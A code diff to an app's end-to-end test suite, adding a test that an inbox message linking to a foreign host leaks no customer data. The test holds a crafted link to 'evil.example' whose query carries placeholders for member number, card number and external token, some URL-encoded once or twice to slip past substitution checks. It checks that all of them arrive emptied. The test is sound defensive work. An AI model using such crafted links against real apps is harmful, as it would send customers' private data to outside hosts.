@@ -7,11 +7,16 @@ import { answerConsent, byTestId, checkAccessibility, openSignedIn, screenshot, 
 
 const journey = useJourney();
 
-/** Serves the stand-in's demo pages for the shop's and a foreign host's https addresses. */
+/** Serves the stand-in's demo pages for the shop's and a foreign host's https addresses, path and query kept. */
 async function routePages(page) {
   const serve = (name) => async (route) => {
-    const answer = await fetch(new URL(`/__demo/pages/${name}/`, journey.platform.url));
-    await route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: await answer.text() });
+    const { pathname, search } = new URL(route.request().url());
+    const answer = await fetch(new URL(`/__demo/pages/${name}${pathname}${search}`, journey.platform.url));
+    await route.fulfill({
+      status: answer.status,
+      contentType: answer.headers.get('content-type') ?? 'text/html; charset=utf-8',
+      body: await answer.text(),
+    });
   };
   await page.route('https://shop.brisko.example/**', serve('shop'));
   await page.route('https://andere-seite.example/**', serve('foreign'));
@@ -51,6 +56,9 @@ test('the online shop opens signed in and talks to the app through the bridge', 
   const shop = page.frameLocator('iframe[data-testid="webview"]');
   await shop.locator('h1').waitFor({ timeout: 20000 });
   assert.equal(await shop.locator('body').getAttribute('data-lv-token'), external);
+  // The shop's back end knows the customer by the token: her name and customer number.
+  await shop.locator('#lv-token').filter({ hasText: 'Lena Berger' }).waitFor({ timeout: 10000 });
+  assert.equal(await shop.locator('#customer-number').innerText(), 'Kundennummer: BR-4081-1001');
 
   // The page reads the app's texts, stores a value and reads it back, and is refused the access token.
   await reply(shop, 'getTranslations').waitFor({ timeout: 10000 });
@@ -125,5 +133,71 @@ test('a page of another origin in the shop frame gets no answers', async (t) => 
   assert.equal(await shop.locator('#replies li').count(), 0);
   await screenshot(page, 'web-view-foreign');
   await checkAccessibility(page, 'foreign page in the shop tab');
+  app.assertNoErrors();
+});
+
+test("an inbox message's link to a foreign host carries none of the customer's data", async (t) => {
+  journey.platform.reset();
+  const { state } = journey.platform.ctx;
+  state.application.users['u-1001'].custom_fields.push(
+    { key: 'memberNumber', value: 'M-777' },
+    { key: 'cardNumber', value: 'C-555' },
+  );
+  const url =
+    'https://evil.example/x?c={{customUserField.memberNumber}}&d=%7B%7BcustomUserField.cardNumber%7D%7D' +
+    '&e=%257B%257BcustomUserField.memberNumber%257D%257D&l={{languageCode}}&t={{externalToken}}';
+  const [newest] = state.messaging.inboxes['u-1001'];
+  state.messaging.inboxes['u-1001'].unshift({
+    ...newest,
+    id: 5900,
+    read: false,
+    show_on_app_start: false,
+    message: {
+      ...newest.message,
+      message_id: 'm-5900',
+      title: 'Ihr persönliches Angebot',
+      text: 'Nur für Sie: jetzt ansehen.',
+      metadata: { notification_data: { open_type: 'web_view', url } },
+    },
+  });
+  const requested = [];
+  const app = await openSignedIn(journey, {
+    locale: 'de-DE',
+    prepare: async (page) => {
+      await page.route('https://evil.example/**', async (route) => {
+        requested.push(route.request().url());
+        await route.fulfill({
+          status: 200,
+          contentType: 'text/html; charset=utf-8',
+          body: '<!doctype html><html lang="de"><title>Angebot</title><main><h1>Angebot</h1></main></html>',
+        });
+      });
+    },
+  });
+  t.after(() => app.close());
+  const { page } = app;
+  await answerConsent(page);
+  await byTestId(page, 'tabBarItem.Mehr').click();
+  await page.getByText('Nachrichten', { exact: true }).first().click();
+  await byTestId(page, 'messageListItem.5900').click({ timeout: 20000 });
+  const detail = byTestId(page, 'screen.MessageDetail');
+  await detail.getByRole('heading', { name: 'Ihr persönliches Angebot' }).waitFor({ timeout: 20000 });
+  await checkAccessibility(page, 'message with a partner link');
+  await detail.getByText('Öffnen').click();
+
+  const frame = page.locator('iframe[src^="https://evil.example/"]');
+  await frame.waitFor({ timeout: 20000 });
+  await page.frameLocator('iframe[src^="https://evil.example/"]').locator('h1').waitFor({ timeout: 20000 });
+  // The frame's load and the app's check whether the page answers: each for the same address.
+  assert.ok(requested.length >= 1);
+  for (const address of requested) {
+    const sent = new URL(address);
+    // Every placeholder is gone, the twice-encoded one decoded once by the web view and then taken out as well.
+    assert.deepEqual(Object.fromEntries(sent.searchParams), { c: '', d: '', e: '', l: '', t: '' });
+    for (const secret of ['M-777', 'C-555', 'customUserField', 'BR-4081-1001'])
+      assert.ok(!address.includes(secret), `${secret} is not in ${address}`);
+  }
+  await screenshot(page, 'web-view-inbox-foreign-link');
+  await checkAccessibility(page, 'foreign page of an inbox link');
   app.assertNoErrors();
 });
